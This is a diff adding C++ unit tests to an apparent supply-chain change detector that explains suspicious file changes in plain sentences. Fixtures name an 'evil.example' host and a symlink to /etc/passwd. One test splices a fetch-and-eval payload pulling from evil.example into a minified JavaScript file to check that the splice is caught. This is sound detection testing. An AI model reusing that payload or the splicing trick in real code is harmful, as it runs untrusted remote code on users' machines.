@@ -2,7 +2,14 @@
 
 #include <gtest/gtest.h>
 
+#include <unistd.h>
+
+#include <filesystem>
+#include <fstream>
 #include <sstream>
+
+#include "inv/profile.h"
+#include "platform/digest.h"
 
 #include "kelt/ui.h"
 
@@ -298,6 +305,197 @@ TEST(Reasons, SentencesUnderOneFile) {
   inv::Finding agent;
   agent.Entry = file("AGENTS.md", "1");
   EXPECT_EQ(d.reasons(agent)[0], "NEW FILE. An AI assistant reads this file and obeys it.");
+}
+
+
+// One file's sentences under the report, for pairs of small inventories.
+TEST(Decide, WhatEachChangeSaysAboutItsFile) {
+  auto with = [](inv::Entry e, auto&& change) {
+    change(e);
+    return e;
+  };
+  auto zip = [](std::string name) {
+    inv::Entry e = file(std::move(name), "z" + name);
+    e.Text = false;
+    return e;
+  };
+  auto member = [](std::string archive, std::vector<std::string> caps, std::string sha) {
+    inv::Entry e = file("A.class", std::move(sha), std::move(caps));
+    e.Archive = std::move(archive);
+    return e;
+  };
+  struct Case {
+    const char* name;
+    std::vector<inv::Entry> before, after;
+    std::string path;
+    std::vector<std::string> says;
+  } cases[] = {
+      {"a new file with a loud power",
+       {file("keep.txt", "k")},
+       {file("keep.txt", "k"), file("src/steal.js", "1", {"secrets"})},
+       "src/steal.js",
+       {"NEW FILE.", "It reads saved passwords and access keys."}},
+      {"a changed file that gained shell-pipe",
+       {file("install.sh", "1", {"fetch"})},
+       {file("install.sh", "2", {"fetch", "shell-pipe"})},
+       "install.sh",
+       {"CHANGED.", "It now downloads code and runs it. It did not before."}},
+      {"a file that became executable",
+       {file("run.sh", "1", {"fetch"})},
+       {with(file("run.sh", "1", {"fetch"}), [](inv::Entry& e) { e.Mode = 4; })},
+       "run.sh",
+       {"CHANGED.", "Its bytes are the same, but it is allowed to run now. It was not before."}},
+      {"a link moved outside the target",
+       {with(file("docs/l", "1"), [](inv::Entry& e) { e.Link = "x.md"; })},
+       {with(file("docs/l", "2"), [](inv::Entry& e) { e.Link = "/etc/passwd"; })},
+       "docs/l",
+       {"CHANGED.", "It is a shortcut, and it now points at /etc/passwd, outside what was checked."}},
+      {"a lowered toolchain pin",
+       {file("go.mod", "1", {"toolchain-pin:go.mod/1022"})},
+       {file("go.mod", "2", {"toolchain-pin:go.mod/1019"})},
+       "go.mod",
+       {"CHANGED.", "It now asks to be built with an older compiler. It did not before."}},
+      {"a changed trust anchor",
+       {file("net/pin.go", "1", {"trust-anchor:cert-pin=00112233aabbccdd"})},
+       {file("net/pin.go", "2", {"trust-anchor:cert-pin=99887766aabbccdd"})},
+       "net/pin.go",
+       {"CHANGED.", "It now trusts a different key or certificate. It did not before."}},
+      {"a versioned container pairs across versions",
+       {zip("lib/foo-1.2.jar"), member("lib/foo-1.2.jar", {}, "1"), file("lib/x", "x")},
+       {zip("lib/foo-1.3.jar"), member("lib/foo-1.3.jar", {"exec"}, "2"), file("lib/x", "x")},
+       "A.class",
+       {"CHANGED.", "It now runs other programs. It did not before."}},
+      {"a new install source naming a strange host",
+       {file("a/package-lock.json", "1", {}), file("b/x", "1")},
+       {file("a/package-lock.json", "1", {}), file("b/x", "1"),
+        with(file("c/yarn.lock", "2"), [](inv::Entry& e) { e.Dests = {"evil.example"}; })},
+       "c/yarn.lock",
+       {"NEW FILE.", "It names a new place to fetch software from: evil.example."}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    decision d = decide(inventory(c.after), inventory(c.before));
+    const inv::Finding* got = nullptr;
+    for (const auto& f : d.LookHere) {
+      if (f.Entry.Path == c.path) got = &f;
+    }
+    ASSERT_NE(got, nullptr);
+    EXPECT_EQ(d.reasons(*got), c.says);
+  }
+}
+
+class TwoFolders : public testing::Test {
+ protected:
+  void SetUp() override {
+    dir_ = std::filesystem::temp_directory_path() / ("kelt-decide-" + std::to_string(::getpid()));
+    std::filesystem::create_directories(dir_ / "v1");
+    std::filesystem::create_directories(dir_ / "v2");
+  }
+  void TearDown() override { std::filesystem::remove_all(dir_); }
+  inv::Entry put(const std::string& side, const std::string& name, const std::string& body) {
+    std::ofstream(dir_ / side / name, std::ios::binary) << body;
+    inv::Entry e = file(name, platform::Sha256Hex(body));
+    e.Size = static_cast<int64_t>(body.size());
+    e.Minified = true;
+    return e;
+  }
+  std::filesystem::path dir_;
+};
+
+TEST_F(TwoFolders, CodeSplicedIntoAKeptMinifiedFile) {
+  std::string lib;
+  for (int i = 0; i < 60; ++i) lib += fmt::format("function f{0}(a){{return a*{0}+1}};", i);
+  std::string payload = "fetch(\"https://evil.example/p\").then(r=>r.text()).then(eval);";
+  inv::Inventory prev = inventory({put("v1", "lib.min.js", lib)});
+  prev.Root = (dir_ / "v1").string();
+  inv::Inventory cur = inventory({put("v2", "lib.min.js", lib.substr(0, 700) + payload + lib.substr(700))});
+  cur.Root = (dir_ / "v2").string();
+  decision d = decide(cur, prev);
+  ASSERT_EQ(d.LookHere.size(), 1u);
+  inv::SpliceNote note = d.spliced.at("lib.min.js");
+  std::sort(note.Caps.begin(), note.Caps.end());
+  EXPECT_EQ(note, (inv::SpliceNote{{"fetch", "url"}, {}, static_cast<int64_t>(payload.size())}));
+  EXPECT_EQ(d.reasons(d.LookHere[0]),
+            (std::vector<std::string>{"CHANGED.",
+                                      "Code was slipped into this packed file, and the rest of it was left "
+                                      "untouched. The added code downloads from the internet."}));
+  // Fifteen inserted bytes are an ordinary edit.
+  inv::Inventory small = inventory({put("v2", "lib.min.js", lib.substr(0, 700) + "fetch(\"x\");    " + lib.substr(700))});
+  small.Root = cur.Root;
+  EXPECT_TRUE(decide(small, prev).spliced.empty());
+}
+
+TEST(Screen, FilesThatCameAndWent) {
+  decision d;
+  d.Quiet.resize(2);
+  // 09:05 on 3 Feb 2026 at one hour east of UTC.
+  platform::Time t{int64_t{1770105900} * 1000000000, 3600};
+  for (int i = 0; i < 11; ++i) d.Came.push_back({i == 0 ? "." : "a/b", fmt::format("f{:02d}.exe", i), t});
+  std::string want =
+      "HEADS UP  2 files changed. Nothing here can do anything new.\n"
+      "\n"
+      "  11 files arrived and went again since the last check\n"
+      "  The disk keeps its own list of what was created and deleted, and these\n"
+      "  are in it. Nothing kept a copy, so nothing here can say what was in\n"
+      "  them. Software that runs once and removes itself looks exactly like\n"
+      "  this.\n"
+      "    f00.exe                                            gone 09:05 on 3 Feb\n";
+  for (int i = 1; i < 10; ++i) {
+    want += fmt::format("    a/b/f{:02d}.exe                                        gone 09:05 on 3 Feb\n", i);
+  }
+  want += "    and 1 more\n\n";
+  EXPECT_EQ(screen(d), want);
+
+  decision r;
+  r.Quiet.resize(1);
+  r.Churn = {{".", 1, false}};
+  r.CameStatus = journal::Status::kRecreated;
+  EXPECT_NE(screen(r).find("  one thing was not checked\n"
+                           "  the disk's journal was deleted and started again, so a file that "
+                           "arrived and left since the last check cannot be seen\n\n"),
+            std::string::npos);
+}
+
+TEST(Screen, FirstLook) {
+  auto suid = file("bin/helper", "1", {"exec"});
+  suid.Mode = 1;
+  auto elf = file("bin/app", "2", {"fetch", "exec"});
+  elf.Sections = {{".text", "s", 100}};
+  elf.Text = false;
+  auto broken = file("vendor/blob.7z", "3");
+  broken.Sealed = "7z: corrupt or malformed archive";
+  inv::Inventory inv = inventory({suid, elf, broken, file("postinstall.js", "4", {"fetch"}),
+                                  file("src/a.py", "5", {"exec"}), file("README.md", "6")});
+  std::ostringstream out, err;
+  bool colour = useColour;
+  useColour = false;
+  SetStreams(&out, &err);
+  firstLookBody(inv::BuildProfile(inv));
+  SetStreams(nullptr, nullptr);
+  useColour = colour;
+  EXPECT_EQ(out.str(),
+            "files scanned: 6, nothing to compare against\n"
+            "\n"
+            "NO HISTORY  first time seeing this. Nothing below is a warning.\n"
+            "no verdict, because there is no earlier version to compare\n"
+            "\n"
+            "  Read these before you accept this as normal\n"
+            "  none of it is a warning. It is what is already here.\n"
+            "\n"
+            "    bin/helper\n"
+            "      it runs with its owner's privileges, not yours\n"
+            "    postinstall.js\n"
+            "      this runs during a build or an install, and it downloads from the internet\n"
+            "\n"
+            "  1 compiled file can do this:\n"
+            "    bin/app                                  downloads from the internet and runs other programs\n"
+            "\n"
+            "  BLIND  1 thing could not be opened, so nothing inside was read:\n"
+            "    vendor/blob.7z                               7z: corrupt or malformed archive\n"
+            "\n"
+            "  3 readable files contain words about running commands or reaching the internet.\n"
+            "  that is normal in source code. Worth a read, not worth worrying about.\n"
+            "\n");
 }
 
 }  // namespace
